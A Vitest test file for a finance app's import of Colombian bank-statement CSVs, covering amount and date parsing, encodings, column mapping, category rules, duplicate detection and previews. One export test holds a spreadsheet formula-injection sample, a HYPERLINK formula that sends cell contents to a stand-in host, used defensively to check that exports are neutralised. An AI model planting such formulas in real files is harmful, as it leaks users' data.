import fs from 'node:fs';
import path from 'node:path';
import { describe, expect, it } from 'vitest';
import { buildFinancesCsv } from '../export/csv';
import { parseAmount } from './amount';
import { parseDate } from './date';
import { decodeStatement } from './decode';
import { markDuplicates, similarDesc } from './duplicates';
import { applyMapping, guessMapping, mappingProblem, restoreMapping, storeMapping, emptyMapping, type RowResult } from './mapping';
import { categoryFor, readRules, withRule } from './rules';
import { buildPreview, chosenRows, netOf } from './preview';
import { readTable } from './table';

const fixture = (name: string) => new Uint8Array(fs.readFileSync(path.join(__dirname, 'fixtures', name)));
const read = (bytes: Uint8Array, rules = [] as Parameters<typeof applyMapping>[2]) => {
  const table = readTable(decodeStatement(bytes));
  return { table, rows: applyMapping(table, guessMapping(table.header), rules) };
};
const ok = (rows: RowResult[]) => rows.flatMap((r) => (r.ok ? [r] : []));
const bad = (rows: RowResult[]) => rows.flatMap((r) => (r.ok ? [] : [[r.line, r.reason]]));

describe('parseAmount', () => {
  it.each<[string, number | null]>([
    ['1.234.567,89', 1234567.89],
    ['-1234567.89', -1234567.89],
    ['$ 1.234.567', 1234567],
    ['(12.500)', -12500],
    ['($ 12.500,50)', -12500.5],
    ['12.500-', -12500],
    ['-$ 45.900', -45900],
    ['$-45.900', -45900],
    ['COP 45.900', 45900],
    ['+3.000', 3000],
    ['1,234,567.89', 1234567.89],
    ['45,900', 45900],
    ['12,5', 12.5],
    ['0,125', 0.125],
    ['1234', 1234],
    ['1.234', 1234],
    ['1234.5', 1234.5],
    ['\u00a01.000\u00a0', 1000],
    ['0', 0],
    ['', null],
    ['$', null],
    ['abc', null],
    ['12a', null],
    ['1.23.4', null],
    ['1.2345,00', null],
    ['1,2,3', null],
    ['--5', null],
    ['(5', null],
  ])('%j → %j', (text, value) => {
    expect(parseAmount(text)).toBe(value);
  });
});

describe('parseDate', () => {
  it.each<[string, string | null]>([
    ['03/05/2024', '2024-05-03'],
    ['3/5/2024', '2024-05-03'],
    ['03-05-2024', '2024-05-03'],
    ['03.05.24', '2024-05-03'],
    ['2024-05-03', '2024-05-03'],
    ['2024/5/3', '2024-05-03'],
    ['2024-05-03 14:22', '2024-05-03'],
    ['2024-05-03T10:00:00Z', '2024-05-03'],
    ['03/05/2024 2:05 p. m.', '2024-05-03'],
    ['05-ene-2024', '2024-01-05'],
    ['5 ENE 2024', '2024-01-05'],
    ['7-feb.-2024', '2024-02-07'],
    ['08-sept-2024', '2024-09-08'],
    ['08-set-24', '2024-09-08'],
    ['1 de diciembre de 2024'.replace(/ de /g, ' '), '2024-12-01'],
    ['31-ago-2024', '2024-08-31'],
    ['29/02/2024', '2024-02-29'],
    ['29/02/2023', null],
    ['31/04/2024', null],
    ['2024-13-01', null],
    ['00/01/2024', null],
    ['05-jan-2024', null],
    ['05-mes-2024', null],
    ['mañana', null],
    ['', null],
  ])('%j → %j', (text, day) => {
    expect(parseDate(text)).toBe(day);
  });
});

describe('decodeStatement', () => {
  it.each<[string, number[], string]>([
    ['UTF-8 with BOM', [0xef, 0xbb, 0xbf, 0x43, 0x61, 0x66, 0xc3, 0xa9], 'Café'],
    ['UTF-8 without BOM', [0x43, 0x61, 0x66, 0xc3, 0xa9], 'Café'],
    ['Windows-1252', [0x43, 0x61, 0x66, 0xe9, 0x20, 0x80, 0x20, 0xd1], 'Café € Ñ'],
  ])('%s', (_name, bytes, text) => {
    expect(decodeStatement(new Uint8Array(bytes))).toBe(text);
  });
});

describe('bank-style statements', () => {
  it('Bancolombia: ";" in Windows-1252, lines above the header, signed amounts, bad rows with their reasons', () => {
    const { table, rows } = read(fixture('bancolombia.csv'));
    expect(table.delimiter).toBe(';');
    expect(table.header).toEqual(['FECHA', 'DESCRIPCIÓN', 'SUCURSAL', 'DCTO.', 'VALOR', 'SALDO']);
    expect(ok(rows).map((r) => [r.line, r.date, r.type, r.amount, r.desc])).toEqual([
      [6, '2024-05-02', 'ingreso', 3450000, 'PAGO NÓMINA ACME S.A.S'],
      [7, '2024-05-03', 'egreso', 187350.5, 'COMPRA EN ÉXITO POBLADO'],
      [8, '2024-05-04', 'egreso', 18900, 'UBER *TRIP'],
      [11, '2024-05-06', 'egreso', 200000, 'RETIRO CAJERO'],
    ]);
    expect(bad(rows)).toEqual([
      [9, 'Fecha ilegible: "31/04/2024"'],
      [10, 'Monto ilegible: "abc"'],
    ]);
  });

  it('Davivienda: "," with BOM, debit and credit columns, Spanish month names, quoted fields', () => {
    const { table, rows } = read(fixture('davivienda.csv'));
    expect(table.delimiter).toBe(',');
    expect(guessMapping(table.header)).toMatchObject({ date: 0, desc: 1, debit: 2, credit: 3, amount: null });
    expect(ok(rows).map((r) => [r.date, r.type, r.amount, r.desc])).toEqual([
      ['2024-01-05', 'egreso', 1200000, 'Transferencia a Juan, arriendo'],
      ['2024-01-06', 'egreso', 45900, 'Rappi pedido'],
      ['2024-02-07', 'ingreso', 1234, 'Abono intereses'],
      ['2024-09-08', 'ingreso', 12500.5, 'Devolución compra'],
    ]);
    expect(bad(rows)).toEqual([
      [6, 'Fecha ilegible: "09-mes-2024"'],
      [7, 'Tiene débito y crédito a la vez'],
    ]);
  });

  it('Nequi-like: "|" separator, ISO days with a time, dot decimals and parentheses', () => {
    const { rows } = read(fixture('nequi.csv'));
    expect(ok(rows).map((r) => [r.date, r.type, r.amount])).toEqual([
      ['2024-06-01', 'ingreso', 250000],
      ['2024-06-02', 'egreso', 38900],
      ['2024-06-03', 'egreso', 12500],
      ['2024-06-04', 'egreso', 1234567.89],
    ]);
    expect(bad(rows)).toEqual([[7, 'Sin monto']]);
  });
});

describe("the app's own CSV export reads back to the same movements", () => {
  it('keeps date, type, category, description (with commas, quotes, line breaks) and the whole amount', () => {
    const movements = [
      { date: '2024-03-05', type: 'egreso', category: 'Comida', desc: 'Almuerzo, con "postre"', accountName: 'Nequi', amount: 12500 },
      { date: '2024-03-04', type: 'ingreso', category: 'Salario', desc: 'Marzo', accountId: 'cash', amount: 3000000 },
      { date: '2024-03-01', type: 'egreso', category: 'Hogar', desc: 'línea\nnueva', accountName: 'Banco', amount: 1234567 },
      { date: '2024-02-29', type: 'egreso', category: 'Varios', desc: '', accountName: 'Banco', amount: 99.6 },
      // written inert for spreadsheets, read back as typed
      { date: '2024-02-28', type: 'egreso', category: '+Extras', desc: '=HYPERLINK("http://x.example/?"&A1,"ver")', accountName: 'Banco', amount: 10 },
      { date: '2024-02-27', type: 'ingreso', category: '@Ventas', desc: "-2+3 y 'comillas'", accountName: 'Banco', amount: 20 },
      { date: '2024-02-26', type: 'egreso', category: 'Varios', desc: "'ya con apóstrofo", accountName: 'Banco', amount: 30 },
    ];
    const csv = buildFinancesCsv(movements, (id) => (id === 'cash' ? 'Efectivo' : null));
    const { table, rows } = read(new TextEncoder().encode(csv));
    expect(guessMapping(table.header)).toEqual({ date: 0, type: 1, category: 2, desc: 3, amount: 5, debit: null, credit: null });
    expect(rows.map((r) => (r.ok ? { date: r.date, type: r.type, category: r.category, desc: r.desc, amount: r.amount } : r))).toEqual(
      movements.map((m) => ({ date: m.date, type: m.type, category: m.category, desc: m.desc, amount: Math.round(m.amount) })),
    );
  });
});

describe('column mapping', () => {
  it('is remembered by header name and restored when the bank reorders its columns', () => {
    const header = ['Fecha', 'Detalle', 'Valor', 'Saldo'];
    const m = { ...guessMapping(header), category: null };
    expect(m).toMatchObject({ date: 0, desc: 1, amount: 2 });
    const stored = storeMapping(m, header);
    expect(stored).toEqual({ date: 'Fecha', desc: 'Detalle', amount: 'Valor' });
    expect(restoreMapping(stored, ['Saldo', 'Valor', 'Fecha', 'Detalle'])).toMatchObject({ date: 2, desc: 3, amount: 1 });
    expect(restoreMapping(stored, ['Fecha', 'Concepto', 'Valor'])).toBeNull();
  });

  it.each<[string, Partial<ReturnType<typeof emptyMapping>>, string | null]>([
    ['no date', { amount: 1 }, 'Elige la columna de la fecha'],
    ['no amount', { date: 0 }, 'Elige la columna del monto, o las de débito y crédito'],
    ['both kinds of amount', { date: 0, amount: 1, debit: 2 }, 'Usa un monto con signo o débito y crédito, no ambos'],
    ['a debit column alone', { date: 0, debit: 2 }, null],
    ['a signed amount', { date: 0, amount: 1 }, null],
  ])('with %s: %j', (_name, m, problem) => {
    expect(mappingProblem({ ...emptyMapping(), ...m })).toBe(problem);
  });
});

describe('category rules', () => {
  const rules = withRule(withRule([], 'uber', 'Transporte'), 'ÉXITO', 'Mercado');
  it.each<[string, string]>([
    ['UBER *TRIP', 'Transporte'],
    ['Compra en Exito Poblado', 'Mercado'],
    ['Rappi', ''],
    ['', ''],
  ])('%j → %j', (desc, category) => {
    expect(categoryFor(desc, rules)).toBe(category);
  });

  it('a newer rule for the same text replaces the older, and survive a round trip through the preferences', () => {
    const next = withRule(rules, ' Uber ', 'Viajes');
    expect(next).toEqual([{ match: 'Uber', category: 'Viajes' }, { match: 'ÉXITO', category: 'Mercado' }]);
    expect(readRules(JSON.stringify(next))).toEqual(next);
    expect(readRules('{"x":1}')).toEqual([]);
    expect(readRules('no json')).toEqual([]);
    expect(readRules(JSON.stringify([{ match: 1 }, { match: 'a', category: 'B' }]))).toEqual([{ match: 'a', category: 'B' }]);
  });

  it("a file's own category column wins over a rule", () => {
    const table = readTable('Fecha,Descripción,Monto,Categoría\r\n2024-01-01,UBER,-5,Trabajo\r\n2024-01-02,UBER,-6,');
    const rows = ok(applyMapping(table, guessMapping(table.header), rules));
    expect(rows.map((r) => r.category)).toEqual(['Trabajo', 'Transporte']);
  });
});

describe('duplicates', () => {
  const stored = [
    { accountId: 'b1', date: '2024-05-03', type: 'egreso', amount: 18900, desc: 'Uber viaje' },
    { accountId: 'b1', date: '2024-05-04', type: 'egreso', amount: 5000, desc: 'Tinto' },
    { accountId: 'b2', date: '2024-05-05', type: 'egreso', amount: 7000, desc: 'Otra cuenta' },
    { accountId: 'b1', date: '2024-05-06', type: 'ingreso', amount: 100, desc: '' },
  ];
  it.each<[string, { date: string; type: string; amount: number; desc: string }, boolean]>([
    ['same day, amount and similar text', { date: '2024-05-03', type: 'egreso', amount: 18900, desc: 'UBER *VIAJE BOGOTA' }, true],
    ['a cent apart', { date: '2024-05-03', type: 'egreso', amount: 18900.004, desc: 'uber' }, true],
    ['another day', { date: '2024-05-02', type: 'egreso', amount: 18900, desc: 'Uber viaje' }, false],
    ['another amount', { date: '2024-05-03', type: 'egreso', amount: 19000, desc: 'Uber viaje' }, false],
    ['income against an expense', { date: '2024-05-03', type: 'ingreso', amount: 18900, desc: 'Uber viaje' }, false],
    ['an unrelated text', { date: '2024-05-03', type: 'egreso', amount: 18900, desc: 'Rappi pedido' }, false],
    ['another account', { date: '2024-05-05', type: 'egreso', amount: 7000, desc: 'Otra cuenta' }, false],
    ['a stored movement without text', { date: '2024-05-06', type: 'ingreso', amount: 100, desc: 'Intereses' }, true],
  ])('%s: %j', (_name, c, dup) => {
    expect(markDuplicates([c], stored, 'b1')).toEqual([dup]);
  });

  it('each stored movement answers for one row only', () => {
    const c = { date: '2024-05-04', type: 'egreso', amount: 5000, desc: 'TINTO' };
    expect(markDuplicates([c, c, c], stored, 'b1')).toEqual([true, false, false]);
  });

  it.each<[string, string, boolean]>([
    ['Pago Netflix', 'NETFLIX.COM pago mensual', true],
    ['Compra Éxito', 'compra exito poblado', true],
    ['Compra Éxito', 'Compra Carulla', true],
    ['Compra Éxito', 'Carulla', false],
  ])('similarDesc(%j, %j) = %j', (a, b, same) => {
    expect(similarDesc(a, b)).toBe(same);
  });
});

describe('readTable', () => {
  it.each<[string, string, string[], number]>([
    // Decimal commas split every line of a ";" file alike; the wider, fuller split wins.
    ['";" with decimal commas', 'Extracto\r\nFECHA;DESCRIPCIÓN;VALOR;SALDO\r\n01/03/2024;UBER 1;-1.234,50;0,00\r\n02/03/2024;UBER 2;-9,50;0,00', ['FECHA', 'DESCRIPCIÓN', 'VALOR', 'SALDO'], 2],
    ['";" with commas in the text', 'Fecha;Detalle;Valor\n2024-01-01;Pago, cuota 1;-5\n2024-01-02;Pago, cuota 2;-6', ['Fecha', 'Detalle', 'Valor'], 2],
    ['tab separated', 'Fecha\tDetalle\tValor\n2024-01-01\tA\t-5', ['Fecha', 'Detalle', 'Valor'], 1],
    ['"," with a quoted decimal comma', 'Fecha,Detalle,Valor\n2024-01-01,A,"-5,50"\n2024-01-02,B,"7,00"', ['Fecha', 'Detalle', 'Valor'], 2],
  ])('%s', (_name, text, header, count) => {
    const t = readTable(text);
    expect(t.header).toEqual(header);
    expect(t.rows).toHaveLength(count);
  });

  it('a file with nothing but one column has no table', () => {
    expect(readTable('hola\nmundo').header).toEqual([]);
  });
});

describe('buildPreview', () => {
  it('leaves duplicates unticked, lists unreadable rows, and sends only the ticked rows with a category', () => {
    const table = readTable('Fecha;Detalle;Valor\n03/05/2024;UBER viaje;-18.900\n03/05/2024;Rappi;-20.000\nxx;Malo;1\n04/05/2024;Nómina;2.000.000');
    const results = applyMapping(table, guessMapping(table.header), [{ match: 'rappi', category: 'Comida' }]);
    const existing = [{ accountId: 'b1', date: '2024-05-03', type: 'egreso', amount: 18900, desc: 'Uber' }];
    const p = buildPreview(results, existing, 'b1');
    expect(p.rows.map((r) => [r.line, r.duplicate, r.selected])).toEqual([[2, true, false], [3, false, true], [5, false, true]]);
    expect(p.unreadable).toEqual([{ line: 4, reason: 'Fecha ilegible: "xx"' }]);
    const sent = chosenRows(p.rows);
    expect(sent).toEqual([
      { type: 'egreso', amount: 20000, desc: 'Rappi', category: 'Comida', date: '2024-05-03' },
      { type: 'ingreso', amount: 2000000, desc: 'Nómina', category: 'Otros', date: '2024-05-04' },
    ]);
    expect(netOf(sent)).toBe(1_980_000);
    // The same statement for another account has no duplicates.
    expect(buildPreview(results, existing, 'b2').rows.every((r) => r.selected)).toBe(true);
  });
});
